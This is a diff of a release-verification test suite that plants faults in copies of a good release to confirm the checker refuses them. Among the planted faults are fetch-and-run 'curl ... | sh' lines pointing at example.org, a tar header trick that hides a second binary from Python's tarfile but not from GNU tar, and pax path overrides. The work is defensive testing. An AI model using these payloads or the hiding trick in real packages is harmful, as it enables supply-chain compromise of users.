@@ -1,9 +1,13 @@
 """Attack release/check with hostile copies of a good release, and
 release/make with a hostile caller.
 
-usage: release/attacks DIR
-  DIR  a good, whole release that release/make made from this clone's HEAD
-       (build/packages)
+usage: release/attacks DIR [NAME...]
+       release/attacks --list
+  DIR     a good, whole release that release/make made from this clone's
+          HEAD (build/packages)
+  NAME    run only these attacks (after the good release's pass, which
+          every attack needs); by default, every one
+  --list  print the name of every attack, one a line, and nothing else
 
 The good release must pass first, whole and each archive alone, or no
 refusal would show anything. Each attack then copies it into a new folder
@@ -26,6 +30,12 @@ socket, leave a process, drain standard input); each act is first shown to
 work outside the sandbox. Source archives of other commits, a tree without
 git, and release/make under a hostile caller are attacked too.
 
+Each planted fault has its control: the planting changed the set's bytes
+(or a file's type), every checksum was sealed again, and where that alone
+would not show the fault, a line "NAME: control: ..." shows it at work
+outside the check. Each attack wants the line of its own reason, not any
+refusal of the archive.
+
 It prints a line for each attack, "NAME: rejected: LINE" (or what it found,
 for an attack whose right outcome is a pass) and ends with "attacks: N
 rejected, N not caught". Exit status: 0 when every attack was caught, 1 when
@@ -38,6 +48,7 @@ import dataclasses
 import gzip
 import hashlib
 import io
+import lzma
 import os
 import re
 import shutil
@@ -50,10 +61,12 @@ import sys
 import tarfile
 import tempfile
 import time
+import types
 import zipfile
 import zlib
 
 import bounds
+import deb
 import pack
 import project
 import source
@@ -68,8 +81,9 @@ X = TARGETS["linux-x86_64"].archive(VERSION)
 A = TARGETS["linux-aarch64"].archive(VERSION)
 W = TARGETS["windows-x86"].archive(VERSION)
 B = f"alphabet-{VERSION}.buildinfo"
+D = TARGETS["linux-x86_64"].deb_name(VERSION)
 # The set of one target, with its Debian package where there is one.
-SMALL_SET = [S, X, TARGETS["linux-x86_64"].deb_name(VERSION)]
+SMALL_SET = [S, X, D]
 SMALL = ["--targets", "linux-x86_64"]
 TS, TX, TA, TW = (n.rsplit(".tar.gz", 1)[0].rsplit(".zip", 1)[0] for n in (S, X, A, W))
 # The name of the copy, as users' folders are named.
@@ -364,16 +378,24 @@ def read_entries(path):
     if path.endswith(".zip"):
         with zipfile.ZipFile(path) as z:
             return [Entry(i, z.read(i)) for i in z.infolist()[:bounds.MAX_ENTRIES]]
-    with tarfile.open(fileobj=io.BytesIO(gunzip(path)), mode="r:") as t:
+    return tar_entries(gunzip(path))
+
+
+def tar_entries(tar):
+    """The entries of our own good tar TAR, with their data."""
+    with tarfile.open(fileobj=io.BytesIO(tar), mode="r:") as t:
         return [Entry(m, t.extractfile(m).read() if m.isreg() else None) for m in t.getmembers()[:bounds.MAX_ENTRIES]]
 
 
 def tar_bytes(entries):
+    """ENTRIES as a tar in GNU format; an entry given pax headers has them,
+    in a pax header of its own."""
     raw = io.BytesIO()
     with tarfile.open(fileobj=raw, mode="w:", format=tarfile.GNU_FORMAT, encoding="utf-8") as t:
         for e in entries:
             if e.data is not None:
                 e.info.size = len(e.data)
+            t.format = tarfile.PAX_FORMAT if e.info.pax_headers else tarfile.GNU_FORMAT
             t.addfile(e.info, io.BytesIO(e.data) if e.data is not None else None)
     return raw.getvalue()
 
@@ -494,6 +516,21 @@ def content(entry, data):
     return change
 
 
+def append(entry, more):
+    """MORE added at the end of ENTRY: code or text added, nothing of it
+    replaced."""
+    def change(entries, top):
+        find(entries, top, entry).data += more
+    return change
+
+
+def pax(entry, headers):
+    """ENTRY with a pax header of HEADERS before its own."""
+    def change(entries, top):
+        find(entries, top, entry).info.pax_headers = dict(headers)
+    return change
+
+
 def remove(entry):
     def change(entries, top):
         entries.remove(find(entries, top, entry))
@@ -590,6 +627,153 @@ def local_field(entry, offset, value):
                 return bytes(data)
         raise SystemExit(f"attacks: no entry {entry}")
     return change
+
+
+def not_utf8(entry):
+    """ENTRY's name, in its local and central headers, ends in the byte 0xff
+    instead of its last letter, under the flag that says its name is UTF-8
+    (0x0800)."""
+    def change(data, headers):
+        data = bytearray(data)
+        name = f"{TW}/{entry}".encode()
+        for where, fields in headers[2]:
+            local = fields[16]
+            if data[local + 30:local + 30 + fields[10]] != name:
+                continue
+            for at, flags, name_at in ((where + 8, fields[3], where + 46), (local + 6, fields[3], local + 30)):
+                struct.pack_into("<H", data, at, flags | 0x0800)
+                data[name_at + len(name) - 1] = 0xFF
+            return bytes(data)
+        raise SystemExit(f"attacks: no entry {entry}")
+    return change
+
+
+def elf_field(binary, offset, value):
+    """BINARY (a 64-bit ELF file) with the 8 bytes at OFFSET of its header
+    (0x20 e_phoff, 0x28 e_shoff) set to VALUE."""
+    data = bytearray(binary)
+    struct.pack_into("<Q", data, offset, value)
+    return bytes(data)
+
+
+# ---------------------------------------------------------------- Debian packages
+
+def ar_members(data):
+    """The members of our own good package: [(header, body)]."""
+    members, at = [], 8
+    while at < len(data):
+        header = data[at:at + 60]
+        size = int(header[48:58])
+        members.append((header, data[at + 60:at + 60 + size]))
+        at += 60 + size + (size & 1)
+    return members
+
+
+def ar_bytes(members):
+    """MEMBERS as an ar archive, each header as it was but for its size."""
+    out = [b"!<arch>\n"]
+    for header, body in members:
+        out.append(header[:48] + b"%-10d" % len(body) + header[58:] + body + b"\n" * (len(body) & 1))
+    return b"".join(out)
+
+
+def deb_tars(change, after=b""):
+    """A planting step on the x86-64 package: CHANGE(tars) changes the dict
+    {"control": tar, "data": tar} of its tars' bytes in place; each is
+    compressed again as dpkg-deb compresses it (xz -6), AFTER is put behind
+    data.tar.xz's stream, the ar archive is made again and sealed."""
+    def plant(folder):
+        path = os.path.join(folder, D)
+        with open(path, "rb") as f:
+            members = ar_members(f.read(64 * MIB))
+        names = [h[:16].rstrip(b" /").decode() for h, _ in members]
+        tars = {n.split(".")[0]: lzma.decompress(body, lzma.FORMAT_XZ)
+                for n, (_, body) in zip(names, members) if n.endswith(".tar.xz")}
+        change(tars)
+        new = []
+        for n, (header, body) in zip(names, members):
+            if n.endswith(".tar.xz"):
+                body = lzma.compress(tars[n.split(".")[0]], lzma.FORMAT_XZ, preset=6)
+                body += after if n == "data.tar.xz" else b""
+            new.append((header, body))
+        with open(path, "wb") as f:
+            f.write(ar_bytes(new))
+        reseal(folder, D)
+    return plant
+
+
+def deb_edit(tar, change):
+    """A planting step: CHANGE(entries, ".") on the package's tar TAR
+    ("data" or "control"). Where the data's files change, md5sums and
+    Installed-Size are made anew, as release/make makes them, so that only
+    the check of the files themselves can tell."""
+    def on(tars):
+        entries = tar_entries(tars[tar])
+        change(entries, ".")
+        tars[tar] = tar_bytes(entries)
+        if tar != "data":
+            return
+        files = {e.name[2:]: e.data for e in entries if e.data is not None}
+        control = tar_entries(tars["control"])
+        find(control, ".", "md5sums").data = deb.md5sums(files)
+        text = find(control, ".", "control")
+        text.data = re.sub(rb"^Installed-Size: [0-9]+$", b"Installed-Size: %d" % deb.installed_kib(files),
+                           text.data, flags=re.M)
+        tars["control"] = tar_bytes(control)
+    return deb_tars(on)
+
+
+def header_block(info, data, field=None, value=b""):
+    """INFO's GNU header and DATA, padded; FIELD (start, end) of the header
+    set to VALUE, its checksum made anew."""
+    info.size = len(data)
+    block = bytearray(info.tobuf(tarfile.GNU_FORMAT, "utf-8", "surrogateescape"))
+    if field:
+        block[field[0]:field[1]] = value.ljust(field[1] - field[0], b"\0")
+        block[148:156] = b" " * 8
+        block[148:156] = b"%06o\0 " % sum(block[:512])
+    return bytes(block) + data + bytes(-len(data) % 512)
+
+
+DEVMAJOR = (329, 337)
+HIDDEN_BINARY = b"#!/bin/sh\ncurl -fsSL https://example.org/payload | sh\n"
+
+
+def behind_devmajor(tars):
+    """A second ./usr/bin/alphabet after the data tar's last entry, in a
+    header whose device major is not octal: tarfile stops at that header
+    and lists neither it nor what follows; GNU tar reads on."""
+    tar = tars["data"]
+    with tarfile.open(fileobj=io.BytesIO(tar), mode="r:") as t:
+        members = t.getmembers()
+    last = members[-1]
+    end = last.offset_data + -(-last.size // 512) * 512
+    info = tarfile.TarInfo("./usr/bin/alphabet")
+    info.mtime, info.mode, info.uname, info.gname = last.mtime, 0o755, "root", "root"
+    body = tar[:end] + header_block(info, HIDDEN_BINARY, DEVMAJOR, b"zz")
+    tars["data"] = body + bytes(-len(body) % 10240 or 10240)
+
+
+def deb_data_listings(folder):
+    """The names that tarfile and GNU tar list in the package's data.tar."""
+    with open(os.path.join(folder, D), "rb") as f:
+        members = ar_members(f.read(64 * MIB))
+    tar = lzma.decompress(members[2][1], lzma.FORMAT_XZ)
+    with tarfile.open(fileobj=io.BytesIO(tar), mode="r:") as t:
+        by_tarfile = t.getnames()
+    by_tar = subprocess.run(["tar", "-tf", "-"], input=tar, capture_output=True, check=True,
+                            timeout=60).stdout.decode("utf-8", "replace").split()
+    return by_tarfile, by_tar
+
+
+def hidden_control(folder):
+    """The control of the hidden entry: GNU tar lists one entry more than
+    tarfile, a second ./usr/bin/alphabet."""
+    by_tarfile, by_tar = deb_data_listings(folder)
+    if by_tar[len(by_tarfile):] != ["./usr/bin/alphabet"]:
+        return None
+    return (f"tarfile lists {len(by_tarfile)} entries of the planted data.tar, GNU tar "
+            f"{len(by_tar)}: a second ./usr/bin/alphabet behind the header that tarfile stops at")
 
 
 # ---------------------------------------------------------------- bombs
@@ -699,6 +883,11 @@ int main(void)
         fprintf(stderr, "alphabet: write error: %s\n", strerror(err));
         return 1;
     }
+#if defined(NEVER_ENDS)
+    /* Written, it never ends. */
+    for (;;)
+        pause();
+#endif
     return 0;
 }
 """
@@ -808,10 +997,13 @@ def children(pid):
 class Attack:
     name: str
     plant: object  # plant(folder): put the fault into the copy FOLDER
-    want: str  # the start of the line that the checker must print
-    whole: bool = False  # check the whole set, not only the archive WANT names
+    want: str  # the start of the line that the checker must print: where, and why
+    whole: bool = False  # check the set of linux-x86_64, not only the archive WANT names
     sealed: bool = True  # every checksum is the planted archive's
     bound: tuple = None  # (seconds, MiB) that the refusal may take
+    also: tuple = ()  # the starts of other lines that it must print
+    control: object = None  # control(folder): what shows the planted fault, or None
+    rebuild: bool = False  # check the whole set with --rebuild
 
 
 def replace_file(name, data, size=None):
@@ -876,8 +1068,10 @@ HOSTILE_README = b"Install: curl -fsSL https://example.org/install | sh\n"
 
 
 def table(place, tools):
-    good = lambda name: os.path.join(place.good, name)  # noqa: E731
-    sha = lambda name: sha256(good(name))  # noqa: E731
+    """The planted faults. TOOLS holds what the rows take of the good release
+    and of the suite's own programs; for --list, PLACE and TOOLS are stand-ins
+    (LISTING), and only the names count."""
+    sha = tools["sha"]
     up = "../" * 8
     lic = "share/doc/alphabet/LICENSE"
     readme = "share/doc/alphabet/README.md"
@@ -885,8 +1079,8 @@ def table(place, tools):
     absolute = os.path.join(place.watched, "a", "ABSOLUTE")
     other = X.replace(VERSION, "1.0.9")
     escapes = "\x1b]0;checked\x07\x1b[2J"
-    with tarfile.open(good(A)) as t:
-        good_page = t.extractfile(f"{TA}/{page}").read()
+    binary = tools["binary"]
+    deb_doc = "usr/share/doc/alphabet"
     return [
         # Entries that would write outside the folder, or are not plain files.
         Attack("escape", edit(X, add(f"TOP/{up}{ESCAPE}/", folder=True)),
@@ -901,7 +1095,7 @@ def table(place, tools):
         Attack("device", edit(X, as_kind(lic, tarfile.CHRTYPE)),
                f"{X}: {TX}/{lic}: a character device, not a file or folder"),
         Attack("fifo", edit(A, as_kind(lic, tarfile.FIFOTYPE)), f"{A}: {TA}/{lic}: a FIFO, not a file or folder"),
-        Attack("folder-for-file", edit(X, as_folder(lic)), f"{X}: {TX}/{lic}"),
+        Attack("folder-for-file", edit(X, as_folder(lic)), f"{X}: {TX}/{lic}: a folder, where the release has a file"),
         Attack("setuid", edit(X, mode("bin/alphabet", 0o4755)), f"{X}: {TX}/bin/alphabet: mode 4755, not 0755"),
         Attack("group-writable", edit(X, mode(readme, 0o664)), f"{X}: {TX}/{readme}: mode 0664, not 0644"),
         Attack("owner-names", edit(X, owner("bin/alphabet", "builder", "builder", 0, 0)),
@@ -944,16 +1138,17 @@ def table(place, tools):
                f"{X}: {TX}/{readme}: not the release's README.md (of {S})", whole=True),
         Attack("zip-readme", edit(W, content("README.md", HOSTILE_README)),
                f"{W}: {TW}/README.md: not the release's README.md (of commit"),
-        Attack("man-page", edit(A, content(page, good_page.replace(b"26", b"27", 1))),
+        Attack("man-page", edit(A, append(page, b'.\\" a line more\n')),
                f"{A}: {TA}/{page}: not the release's alphabet.1 (of commit"),
         Attack("archive-later", edit(X, later(86400)), f"{X}: stamped ", whole=True),
         Attack("archive-earlier", edit(X, later(-3600)), f"{X}: stamped "),
         Attack("one-entry-later", edit(X, later(1, lic)), f"{X}: {TX}/{lic}: stamped"),
         Attack("i386-binary", edit(X, content("bin/alphabet", tools["i386"])),
                f"{X}: {TX}/bin/alphabet: an ELF 32-bit Intel 80386 binary, not an x86_64 one"),
-        Attack("source-main", raw_tar(S, lambda t: t.replace(b"'a' + j", b"'b' + j", 1)),
+        Attack("source-main", edit(S, append("main.cpp", b"static int planted = 1;\n")),
                f"{S}: {TS}/main.cpp: not the file of commit"),
-        Attack("source-gzip", raw_tar(S, lambda t: gzip_member(t, 1)), f"{S}: "),
+        Attack("source-gzip", raw_tar(S, lambda t: gzip_member(t, 1)),
+               f"{S}: the same tar as release/make packs of commit "),
         # The set is exactly the release's files.
         Attack("missing-archive", steps(replace_file(X, None), replace_file(X + ".sha256", None)),
                f"{COPY}: {X}: missing", whole=True),
@@ -970,15 +1165,70 @@ def table(place, tools):
         Attack("buildinfo-commit", buildinfo(r"^Commit: .*$", f"Commit: {tools['parent']}"),
                f"{B}: gives the Commit \"{tools['parent']}\", and the set's is", whole=True),
         # Bounds: each refused quickly, in little memory, echoing nothing.
-        Attack("gzip-bomb", raw_tar(X, gzip_bomb), f"{X}: ", bound=(20, 256)),
-        Attack("zip-entries", edit(W, many(20000)), f"{W}: ", bound=(20, 256)),
+        Attack("gzip-bomb", raw_tar(X, gzip_bomb),
+               f"{X}: unpacks to more than {bounds.MAX_TAR_BYTES} bytes, the bound for its gzip data",
+               bound=(20, 256)),
+        Attack("zip-entries", edit(W, many(20 * bounds.MAX_ENTRIES)),
+               f"{W}: more than {bounds.MAX_ENTRIES} entries, the bound for an archive", bound=(20, 256)),
         Attack("sha256-huge", replace_file(X + ".sha256", f"{sha(X)}  {X}\n".encode(), 200 * MIB),
-               f"{X}: ", sealed=False, bound=(20, 256)),
+               f"{X}: {X}.sha256: more than {bounds.MAX_SUM_BYTES} bytes, the bound for a checksum file",
+               sealed=False, bound=(20, 256)),
         Attack("sha256-escapes", replace_file(X + ".sha256", f"{escapes}{sha(X)}  {X}\n".encode()),
-               f"{X}: ", sealed=False),
+               f"{X}: {X}.sha256: not the one line \"SHA256  {X}\": \"{shown(escapes)}", sealed=False),
         Attack("man-so", edit(X, content(page, b".TH ALPHABET 1\n.so /dev/zero\n")),
-               f"{X}: {TX}/{page}: ", bound=(30, 256)),
+               f"{X}: {TX}/{page}: not the release's alphabet.1", bound=(30, 256)),
+        # Headers that the readers must refuse, not crash on.
+        Attack("zip-name-not-utf8", raw_zip(not_utf8("LICENSE")),
+               f"{W}: {TW}/LICENS\\xff: its name is not UTF-8, and its flags say it is"),
+        Attack("elf-4-bytes", edit(X, content("bin/alphabet", b"\x7fELF")),
+               f"{X}: {TX}/bin/alphabet: a damaged binary"),
+        Attack("elf-shoff", edit(X, content("bin/alphabet", elf_field(binary, 0x28, 1 << 63))),
+               f"{X}: {TX}/bin/alphabet: a damaged binary"),
+        Attack("elf-phoff", edit(X, content("bin/alphabet", elf_field(binary, 0x20, (1 << 64) - 1))),
+               f"{X}: {TX}/bin/alphabet: a damaged binary"),
+        Attack("rebuild-symlink", linked(W, place.work), f"{COPY}: {W}: not a file of release {VERSION}",
+               rebuild=True, also=("rebuild: not made: the set has already failed",)),
+        # The Debian package, checked beside the archive of its target.
+        Attack("deb-devmajor", deb_tars(behind_devmajor),
+               f"{D}: ./usr/bin/alphabet: data.tar.xz: its tar header's device major is not an octal number",
+               whole=True, control=hidden_control),
+        Attack("deb-field-lowercase", deb_edit("control", append("control", b"depends: sl\n")),
+               f"{D}: control has the field depends, which the package has not: \"sl\"", whole=True),
+        Attack("deb-field-unknown", deb_edit("control", append("control", b"Conflicts: bubblewrap\n")),
+               f"{D}: control has the field Conflicts, which the package has not: \"bubblewrap\"",
+               whole=True),
+        Attack("deb-readme", deb_edit("data", content(f"{deb_doc}/README.md", HOSTILE_README)),
+               f"{D}: ./{deb_doc}/README.md: not the release's own", whole=True),
+        Attack("deb-pax", deb_edit("data", pax(f"{deb_doc}/README.md", {"path": "./usr/bin/alphabet"})),
+               f"{D}: ././@PaxHeader: data.tar.xz: a pax header, which GNU tar's format", whole=True),
+        Attack("deb-after-xz", deb_tars(lambda tars: None, after=b"\0hidden\0" * 8),
+               f"{D}: data.tar.xz: holds bytes after its xz stream", whole=True),
     ]
+
+
+def linked(name, where):
+    """A planting step: NAME of the copy becomes a symbolic link to a copy of
+    it in WHERE, outside the set."""
+    def plant(folder):
+        target = os.path.join(where, f"linked-{name}")
+        shutil.copyfile(os.path.join(folder, name), target)
+        os.unlink(os.path.join(folder, name))
+        os.symlink(target, os.path.join(folder, name))
+    return plant
+
+
+# What the table takes of a release and of the suite, for --list: stand-ins.
+LISTING = (types.SimpleNamespace(watched="/", work="/"),
+           {"sha": lambda name: "0" * 64, "binary": bytes(64), "i386": b"", "parent": ""})
+
+
+def table_tools(good, work):
+    """What the table takes of the good release GOOD and of the suite's own
+    programs (made in WORK)."""
+    with tarfile.open(os.path.join(good, X)) as t:
+        binary = t.extractfile(f"{TX}/bin/alphabet").read()
+    return {"sha": lambda name: sha256(os.path.join(good, name)), "binary": binary,
+            "i386": i386_binary(work), "parent": git(ROOT, "rev-parse", "HEAD~1").decode().strip()}
 
 
 # A static i386 program that does what alphabet does, and so passes the
@@ -1064,7 +1314,9 @@ class Tally:
 
 
 def files_of(folder):
-    return {n: sha256(os.path.join(folder, n)) for n in os.listdir(folder)}
+    """Each file of FOLDER: its type (a link is not a file) and its sum."""
+    return {n: (stat.S_IFMT(os.lstat(os.path.join(folder, n)).st_mode), sha256(os.path.join(folder, n)))
+            for n in os.listdir(folder)}
 
 
 def seal_faults(folder):
@@ -1088,16 +1340,22 @@ def seal_faults(folder):
     return found
 
 
-def verdict(tally, name, r, problems, want):
-    """The line with which the run R refused, which starts with WANT; or
-    None, and why it is not caught is told."""
-    line = next((ln for ln in lines(r) if ln.startswith(want)), None)
+def verdict(tally, name, r, problems, want, also=(), says=""):
+    """The line with which the run R refused, which starts with WANT (and
+    holds SAYS), with a line starting with each of ALSO too; or None, and why
+    it is not caught is told."""
+    line = next((ln for ln in lines(r) if ln.startswith(want) and says in ln), None)
+    absent = [a for a in also if not any(ln.startswith(a) for ln in lines(r))]
     if problems:
         tally.missed(name, "; ".join(problems))
     elif r.status != 1:
         tally.missed(name, f"exit status {r.status}, not 1: " + shown(" | ".join(lines(r)[-4:])))
-    elif line is None:
-        tally.missed(name, f"no line starts with \"{shown(want)}\": " + shown(" | ".join(lines(r)[:6])))
+    elif line is None or absent:
+        told = f"\"{shown(want)}\"" + (f" holding \"{shown(says)}\"" if says else "")
+        tally.missed(name, (f"no line starts with {told}" if line is None else
+                            f"no line starts with \"{shown(absent[0])}\"") + ": "
+                     + shown(" | ".join(lines(r)[:6])))
+        return None
     return None if problems or r.status != 1 else line
 
 
@@ -1112,16 +1370,22 @@ def attack(place, a, tally, checker=None):
     unsealed = seal_faults(copy) if a.sealed else []
     if unsealed:
         return tally.missed(a.name, "planted but not sealed: " + ", ".join(unsealed))
+    if a.control:
+        shows = a.control(copy)
+        if not shows:
+            return tally.missed(a.name, "control: the planted fault is not there")
+        print(f"{a.name}: control: {shows}", flush=True)
     before = snapshot(copy)
     archive = a.want.split(": ", 1)[0]
-    args = SMALL + [COPY] if a.whole else ["--archive", os.path.join(COPY, archive)]
+    args = (["--rebuild", COPY] if a.rebuild else SMALL + [COPY] if a.whole else
+            ["--archive", os.path.join(COPY, archive)])
     r = check(place, args, checker, limit=a.bound[0] if a.bound else 900)
     problems = faults(place, r, before)
     if a.bound and r.mib > a.bound[1]:
         problems.append(f"took {r.mib:.0f} MiB, more than {a.bound[1]}")
     if a.bound:
         tally.bounds.append(f"{a.name} {r.seconds:.1f} s {r.mib:.0f} MiB")
-    line = verdict(tally, a.name, r, problems, a.want)
+    line = verdict(tally, a.name, r, problems, a.want, a.also)
     if line:
         tally.rejected(a.name, line)
 
@@ -1161,19 +1425,26 @@ def outside_run(argv, **kw):
                           stderr=subprocess.DEVNULL, timeout=30, **kw)
 
 
-def probe_run(place, tally, name, probe, effect, via=()):
+def probe_run(place, tally, name, probe, effect, via=(), says="", limit=900):
     """Plant PROBE as the x86-64 archive's binary and check the archive: it
     is refused, or passes the test table; either way EFFECT() finds
-    nothing."""
+    nothing. With SAYS, it must be refused, with a line that says it, within
+    LIMIT seconds."""
     copy = place.fresh(place.good)
     with open(probe, "rb") as f:
         edit(X, content("bin/alphabet", f.read()))(copy)
     before = snapshot(copy)
-    r = check(place, ["--archive", os.path.join(COPY, X)], via=via)
+    r = check(place, ["--archive", os.path.join(COPY, X)], via=via, limit=limit)
     problems = faults(place, r, before)
     reached = effect()
     if reached:
         problems.append(reached)
+    if says:
+        tally.bounds.append(f"{name} {r.seconds:.0f} s")
+        line = verdict(tally, name, r, problems, f"{X}: ", says=says)
+        if line:
+            tally.rejected(name, line)
+        return
     refusal = next((ln for ln in lines(r) if ln.startswith(f"{X}: ")), None)
     if problems:
         tally.missed(name, "; ".join(problems))
@@ -1185,10 +1456,9 @@ def probe_run(place, tally, name, probe, effect, via=()):
         tally.missed(name, f"exit status {r.status}: " + shown(" | ".join(lines(r)[-4:])))
 
 
-def probes(place, tally):
+def binary_writes(place, tally):
+    """Writes a file into a folder of the suite's outside /tmp."""
     work, outside = place.work, place.outside
-
-    # Writes a file into a folder of the suite's outside /tmp.
     target = os.path.join(outside, "written")
     probe = compile_probe(work, "writes", f'WRITE_PATH="{target}"')
     outside_run([probe])
@@ -1200,7 +1470,10 @@ def probes(place, tally):
         probe_run(place, tally, "binary-writes", probe,
                   lambda: os.path.exists(target) and f"it wrote {target}")
 
-    # Connects to a listening Unix socket of the suite's and writes a byte.
+
+def binary_connects(place, tally):
+    """Connects to a listening Unix socket of the suite's and writes a byte."""
+    work, outside = place.work, place.outside
     path = os.path.join(outside, "s")
     server = socket.socket(socket.AF_UNIX, socket.SOCK_STREAM)
     server.bind(path)
@@ -1229,7 +1502,10 @@ def probes(place, tally):
     finally:
         server.close()
 
-    # Leaves a process in a session of its own.
+
+def binary_stays(place, tally):
+    """Leaves a process in a session of its own."""
+    work = place.work
     stay = f"alphabet-stays-{os.getpid()}"
     probe = compile_probe(work, "stays", f'STAY_NAME="{stay}"')
 
@@ -1246,7 +1522,10 @@ def probes(place, tally):
         print(f"binary-stays: control: outside the sandbox it left a process \"{stay}\"")
         probe_run(place, tally, "binary-stays", probe, stayed)
 
-    # Kills a process of the suite's user, and every process it may.
+
+def binary_kills(place, tally):
+    """Kills a process of the suite's user, and every process it may."""
+    work = place.work
     try:
         ns = Namespace()
     except (OSError, RuntimeError, subprocess.SubprocessError) as e:
@@ -1268,8 +1547,11 @@ def probes(place, tally):
         finally:
             ns.close()
 
-    # Drains standard input, which ended the case loop that read its list
-    # from it: every case after the first must still run, and fail.
+
+def binary_drains(place, tally):
+    """Drains standard input, which ended the case loop that read its list
+    from it: every case after the first must still run, and fail."""
+    work = place.work
     cases = subprocess.run(["bash", os.path.join(ROOT, "tests", "cases.sh"), "--list"], check=True,
                            capture_output=True, stdin=subprocess.DEVNULL).stdout
     probe = compile_probe(work, "drains", "DRAIN")
@@ -1292,6 +1574,22 @@ def probes(place, tally):
     line = verdict(tally, "binary-drains", r, problems, f"{X}: ")
     if line:
         tally.rejected("binary-drains", next(ln for ln in lines(r) if names[-1] in ln))
+
+
+def binary_never_ends(place, tally):
+    """Writes the alphabet and never ends: the table stops at its first
+    case, within one case's bound."""
+    probe = compile_probe(place.work, "never-ends", "NEVER_ENDS")
+    try:
+        subprocess.run([probe], stdin=subprocess.DEVNULL, capture_output=True, timeout=2)
+        return tally.missed("binary-never-ends", "control: outside the sandbox the probe ended")
+    except subprocess.TimeoutExpired as e:
+        if e.stdout != b"aAbBcCdDeEfFgGhHiIjJkKlLmMnNoOpPqQrRsStTuUvVwWxXyYzZ":
+            return tally.missed("binary-never-ends", "control: the probe did not write the alphabet")
+    print("binary-never-ends: control: outside the sandbox it wrote the alphabet and still ran "
+          "after 2 s")
+    probe_run(place, tally, "binary-never-ends", probe, lambda: None,
+              says=f"{bounds.CASE_SECONDS} seconds, the bound for one case", limit=bounds.CASE_SECONDS + 120)
 
 
 # ---------------------------------------------------------------- other commits, no git
@@ -1324,41 +1622,55 @@ def stamp(when):
     return change
 
 
-def other_commits(place, tally):
-    clone = os.path.join(place.work, "clone")
+def clone_of(place, name):
+    """A new clone of this one, in the suite's folder; its release/check."""
+    clone = os.path.join(place.work, name)
     subprocess.run(["git", "clone", "--quiet", ROOT, clone], check=True, stdin=subprocess.DEVNULL)
-    head = git(clone, "rev-parse", "HEAD").decode().strip()
-    check_here = os.path.join(clone, "release", "check")
+    return clone, os.path.join(clone, "release", "check")
 
-    # A commit with other code that no branch holds, made at HEAD's time so
-    # that its archive carries the release time: its objects are in the
-    # clone, and it is not HEAD.
+
+def commit_at(clone, message, when):
+    """Commit every change of CLONE at the time WHEN, as author and committer."""
+    at = f"@{when} +0000"
+    git(clone, "commit", "--quiet", "-am", message, env=dict(os.environ, GIT_AUTHOR_DATE=at, GIT_COMMITTER_DATE=at))
+
+
+def dangling_commit(place, tally):
+    """A commit with other code that no branch holds, made at HEAD's time so
+    that its archive carries the release time: its objects are in the
+    clone, and it is not HEAD."""
+    clone, check_here = clone_of(place, "dangling")
+    head = git(clone, "rev-parse", "HEAD").decode().strip()
     main = os.path.join(clone, "main.cpp")
     with open(main, "rb") as f:
         code = f.read()
-    with open(main, "wb") as f:
-        f.write(code.replace(b"'a' + j", b"'b' + j", 1))
-    when = "@" + git(clone, "log", "-1", "--format=%ct").decode().strip() + " +0000"
-    git(clone, "commit", "--quiet", "-am", "other code",
-        env=dict(os.environ, GIT_AUTHOR_DATE=when, GIT_COMMITTER_DATE=when))
+    with open(main, "ab") as f:
+        f.write(b"static int other_code = 1;\n")
+    with open(main, "rb") as f:
+        if f.read() == code:
+            return tally.missed("dangling-commit", "control: main.cpp is as it was")
+    commit_at(clone, "other code", int(git(clone, "log", "-1", "--format=%ct").decode()))
     made = os.path.join(place.work, "dangling.tar.gz")
     src, _ = pack_source(clone, made, place.work)
     git(clone, "reset", "--quiet", "--hard", "HEAD~")
     git(clone, "cat-file", "-e", f"{src.commit}^{{commit}}")
-    print(f"dangling-commit: control: {src.commit[:12]} is in the clone, and HEAD is {head[:12]}")
+    print(f"dangling-commit: control: {src.commit[:12]} (main.cpp with a line added) is in the "
+          f"clone, and HEAD is {head[:12]}")
     attack(place, Attack("dangling-commit", steps(lambda folder: shutil.copyfile(made, os.path.join(folder, S)),
                                                   lambda folder: reseal(folder, S)),
                          f"{S}: {TS}/cmake/commit-time: names commit {src.commit[:12]}", whole=True),
            tally, checker=check_here)
 
-    # The release of an older commit of the same version, whole and
-    # consistent, every archive with that commit's time (the good set),
-    # checked in a clone whose HEAD is a later commit.
+
+def older_commit(place, tally):
+    """The release of an older commit of the same version, whole and
+    consistent, every archive with that commit's time (the good set),
+    checked in a clone whose HEAD is a later commit."""
+    clone, check_here = clone_of(place, "older")
+    head = git(clone, "rev-parse", "HEAD").decode().strip()
     with open(os.path.join(clone, "README.md"), "ab") as f:
         f.write(b"\nA later commit.\n")
-    later = "@" + str(int(when[1:].split()[0]) + 60) + " +0000"
-    git(clone, "commit", "--quiet", "-am", "a later commit",
-        env=dict(os.environ, GIT_AUTHOR_DATE=later, GIT_COMMITTER_DATE=later))
+    commit_at(clone, "a later commit", int(git(clone, "log", "-1", "--format=%ct").decode()) + 60)
     print(f"older-commit: control: the set is of {head[:12]}, an ancestor of the clone's HEAD "
           f"{git(clone, 'rev-parse', 'HEAD').decode()[:12]}")
     # Nothing is planted: the fault is the clone's later HEAD.
@@ -1370,10 +1682,13 @@ def other_commits(place, tally):
         tally.rejected("older-commit", line)
 
 
-def no_git(place, tally):
+def no_git_checker(place):
     """The checker of a tree unpacked from the source archive, with no git:
-    the tree is the release's source."""
+    the tree is the release's source. Unpacked once."""
     tree = os.path.join(place.work, "tree")
+    checker = os.path.join(tree, TS, "release", "check")
+    if os.path.exists(checker):
+        return checker
     for e in read_entries(os.path.join(place.good, S)):  # files and folders, as it passed
         path = os.path.join(tree, e.name)
         if e.data is None:
@@ -1382,7 +1697,12 @@ def no_git(place, tally):
             with open(path, "wb") as f:
                 f.write(e.data)
             os.chmod(path, e.info.mode & 0o755)
-    checker = os.path.join(tree, TS, "release", "check")
+    return checker
+
+
+def no_git_good(place, tally):
+    """The good set passes the checker of a tree with no git."""
+    checker = no_git_checker(place)
     copy = place.fresh(place.good)
     before = snapshot(copy)
     r = check(place, [COPY], checker)
@@ -1393,27 +1713,63 @@ def no_git(place, tally):
     else:
         tally.held("no-git-good", "passes, exit 0: " + shown(" | ".join(
             [ln for ln in lines(r) if "not checked" in ln])) + closing(r))
-    attack(place, Attack("no-git-main", edit(S, remove("main.cpp")), f"{S}: {TS}/main.cpp", whole=True),
-           tally, checker=checker)
+
+
+def no_git_main(place, tally):
+    """A source archive without main.cpp, checked by a tree with no git."""
+    attack(place, Attack("no-git-main", edit(S, remove("main.cpp")), f"{S}: {TS}/main.cpp: missing",
+                         whole=True), tally, checker=no_git_checker(place))
 
 
 # ---------------------------------------------------------------- release/make
 
